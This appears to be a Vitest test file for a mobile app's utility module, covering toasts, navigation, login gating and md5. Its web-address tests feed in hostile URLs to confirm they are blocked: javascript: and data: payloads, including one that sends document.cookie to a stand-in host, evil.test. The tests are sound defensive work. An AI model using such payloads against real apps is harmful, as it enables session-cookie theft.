import { describe, expect, it, vi } from 'vitest'
import { util } from '../../src/common/util'
import { md5 } from '../../src/shared/account/signature'
import { openBare } from '../harness'

const trace = async (act: () => void) => {
  const page = await openBare()
  act()
  await page.settle()
  return page.trace()
}

describe('messages', () => {
  it.each<[string, () => void, string[]]>([
    ['toast without a duration lasts 2 s', () => util.toast('好'), ['modal.toast("好", 2)']],
    ['toast with 0 lasts 2 s', () => util.toast('好', 0), ['modal.toast("好", 2)']],
    ['toast with a duration', () => util.toast('好', 5), ['modal.toast("好", 5)']],
    ['toast of a number', () => util.toast(404), ['modal.toast("404", 2)']],
    ['toast of an empty text shows nothing', () => util.toast(''), []],
    ['toast of nothing shows nothing', () => util.toast(undefined), []],
    ['toast of an object shows nothing', () => util.toast({}), []],
    ['alert with defaults', () => util.alert('提示'), ['modal.alert("提示", "确定", "温馨提示：", fn)']],
    ['alert with its own texts', () => util.alert('提示', '好的', '注意'), ['modal.alert("提示", "好的", "注意", fn)']],
    ['alert with an empty message shows nothing', () => util.alert('', '好', 't', () => {}), []],
    ['log defaults to level 3', () => util.log('hi'), ['LogModule.log("hi", 3)']],
    ['json logs at level 6', () => util.json({ a: 1 }), ['LogModule.log({"a":1}, 6)']],
    ['json hides tokens', () => util.json({ user_token: 't' }), ['LogModule.log({"user_token":"***"}, 6)']],
  ])('%s', async (_, act, expected) => {
    const page = await openBare()
    act()
    await page.settle()
    expect(page.trace({ logs: true })).toEqual(expected)
  })

  it('runs the alert callback on the tap, never without it', async () => {
    const page = await openBare()
    const onOk = vi.fn()
    util.alert('提示', undefined, undefined, onOk)
    util.alert('', undefined, undefined, onOk)
    expect(onOk).not.toHaveBeenCalled()
    page.host.tapAlert()
    expect(onOk).toHaveBeenCalledTimes(1)
  })
})

describe('navigation', () => {
  it.each<[string, () => void, string[]]>([
    ['openWeex defaults', () => util.openWeex('auth/IdCard'), ['NavigatorModule.openWeex("auth/IdCard", "", 1)']],
    ['openWeex passes extras text', () => util.openWeex('auth/IdCard', '{"a":1}', 1), ['NavigatorModule.openWeex("auth/IdCard", "{\\"a\\":1}", 1)']],
    ['openWeex encodes an object', () => util.openWeex('p/Q', { from: 'x' }), ['NavigatorModule.openWeex("p/Q", "{\\"from\\":\\"x\\"}", 1)']],
    ['openNative', () => util.openNative('index'), ['NavigatorModule.openNative("index", "")']],
    ['openWeb', () => util.openWeb('https://a.test/x?q="1"\\'), ['NavigatorModule.openNative("WebView", "{\\"url\\":\\"https://a.test/x?q=\\\\\\"1\\\\\\"\\\\\\\\\\"}")']],
    ['openWeb with an empty address', () => util.openWeb(''), []],
    ['openDialog defaults', () => util.openDialog('login/DlgCaptcha'), ['DialogModule.openDialog("login/DlgCaptcha", "", 1)']],
    ['dimissDialog', () => util.dimissDialog(), ['DialogModule.dismissDialog()']],
    ['setResult defaults', () => util.setResult('k'), ['NavigatorModule.setResult("k", "", -1)']],
    ['popAndSetResult without value', () => util.popAndSetResult('captcha'), ['NavigatorModule.setResult("captcha", "", -1)', 'NavigatorModule.pop()']],
    ['popAndReload', () => util.popAndReload(), ['NavigatorModule.setResult("", "", -2)', 'NavigatorModule.pop()']],
    ['setTitle', () => util.setTitle('登录'), ['ViewModule.setTitle("登录")']],
    ['setTitle with an empty title', () => util.setTitle(''), []],
    ['callDialog', () => util.callDialog('400', 'phone', 'CallService'), ['NativeModule.callDialog("400", "phone", "CallService")']],
    ['openBackDialog defaults', () => util.openBackDialog(), ['DialogModule.openBackDialog(0, "")']],
  ])('%s', async (_, act, expected) => {
    expect(await trace(act)).toEqual(expected)
  })

  it('the web address is valid JSON whatever it holds', async () => {
    const lines = await trace(() => util.openWeb('https://a.test/"x"\\y'))
    const page = await openBare()
    util.openWeb('https://a.test/"x"\\y')
    const call = page.host.journal.find((e) => e.kind === 'call' && e.method === 'openNative')
    expect(lines).toHaveLength(1)
    expect(call && call.kind === 'call' && JSON.parse(String(call.args[1]))).toEqual({ url: 'https://a.test/"x"\\y' })
  })
})

describe('login gate and link opening', () => {
  const gated = { type: 'weex', link: 'auth/IdCard', extras: '{"a":1}', need_login: true }
  it.each<[string, unknown, unknown, boolean, string[]]>([
    ['no link', undefined, false, true, []],
    ['no need_login', { type: 'weex', link: 'x/Y' }, false, true, []],
    ['logged in', gated, true, true, []],
    ['logged out', gated, false, false, ['NavigatorModule.openWeex("login/Login", "", 1)']],
    ['need_login 1, logged out', { ...gated, need_login: 1 }, false, false, ['NavigatorModule.openWeex("login/Login", "", 1)']],
    ['need_login the text "false", logged out', { ...gated, need_login: 'false' }, false, true, []],
    ['need_login the text "0", logged out', { ...gated, need_login: '0' }, false, true, []],
  ])('checkLogin: %s', async (_, link, isLogin, passes, expected) => {
    const page = await openBare()
    expect(util.checkLogin(link, isLogin)).toBe(passes)
    await page.settle()
    expect(page.trace()).toEqual(expected)
  })

  it.each<[string, unknown, unknown, string[]]>([
    ['weex', gated, undefined, ['NavigatorModule.openWeex("auth/IdCard", "{\\"a\\":1}", 1)']],
    ['web', { type: 'web', link: 'https://a.test/' }, undefined, ['NavigatorModule.openNative("WebView", "{\\"url\\":\\"https://a.test/\\"}")']],
    ['action', { type: 'action', link: 'logout' }, undefined, ['modal.toast("type : action", 2)']],
    ['no type', { link: 'x' }, undefined, ['modal.toast("type : ", 2)']],
    ['absent', undefined, undefined, []],
    ['gated and logged out', gated, false, ['NavigatorModule.openWeex("login/Login", "", 1)']],
  ])('openTypeUrl: %s', async (_, link, isLogin, expected) => {
    expect(await trace(() => util.openTypeUrl(link, isLogin))).toEqual(expected)
  })
})

describe('web addresses', () => {
  const opened = (url: string) => [`NavigatorModule.openNative("WebView", ${JSON.stringify(JSON.stringify({ url }))})`]
  const refused = (scheme: string) => [`LogModule.log("warning: web address not opened, scheme ${scheme}", 3)`]

  it.each<[string, string, string[]]>([
    ['https opens', 'https://a.test/x?q=1', opened('https://a.test/x?q=1')],
    ['http opens', 'HTTP://a.test', opened('HTTP://a.test')],
    ['javascript: opens nothing', 'javascript:alert(document.cookie)', refused('\\"javascript:\\"')],
    ['data: opens nothing', 'data:text/html,<script>alert(1)</script>', refused('\\"data:\\"')],
    ['a scheme in capitals after blanks', ' \tJavaScript:alert(1)', refused('\\"javascript:\\"')],
    ['file: opens nothing', 'file:///sdcard/a.html', refused('\\"file:\\"')],
    ['a relative address opens nothing', '/static/web/a.html', refused('none')],
    ['a malformed address opens nothing', 'http://', refused('\\"http:\\"')],
    ['an empty address opens nothing and says nothing', '', []],
  ])('openWeb: %s', async (_, address, expected) => {
    const page = await openBare()
    util.openWeb(address)
    await page.settle()
    expect(page.trace({ logs: true })).toEqual(expected)
  })

  it.each([['javascript:fetch("//evil.test?"+document.cookie)'], ['data:text/html;base64,PHNjcmlwdD4=']])(
    'openTypeUrl of a web link to %s opens nothing and logs the scheme only',
    async (address) => {
      const page = await openBare()
      util.openTypeUrl({ type: 'web', link: address })
      util.openTypeUrl({ type: 'weex', link: 'auth/IdCard' })
      await page.settle()
      const lines = page.trace({ logs: true })
      expect(lines).toHaveLength(2)
      expect(lines[0]).toMatch(/^LogModule\.log\("warning: web address not opened, scheme \\"(javascript|data):\\"", 3\)$/)
      expect(lines[1]).toBe('NavigatorModule.openWeex("auth/IdCard", "", 1)')
    },
  )
})

describe('checks and digests', () => {
  it('validateData toasts the error and refuses', async () => {
    const page = await openBare()
    const reg = (t: string | null | undefined) => t === 'ok'
    expect(util.validateData({ value: 'ok', err: '错', reg })).toBe(true)
    expect(util.validateData({ value: 'no', err: '错', reg })).toBe(false)
    await page.settle()
    expect(page.toasts()).toEqual(['错'])
  })

  it('md5 is lower-case hexadecimal', () => {
    expect(md5('')).toBe('d41d8cd98f00b204e9800998ecf8427e')
    expect(md5('中文')).toBe('a7bac2239fcdcb3a067903d8077c4a07')
  })
})
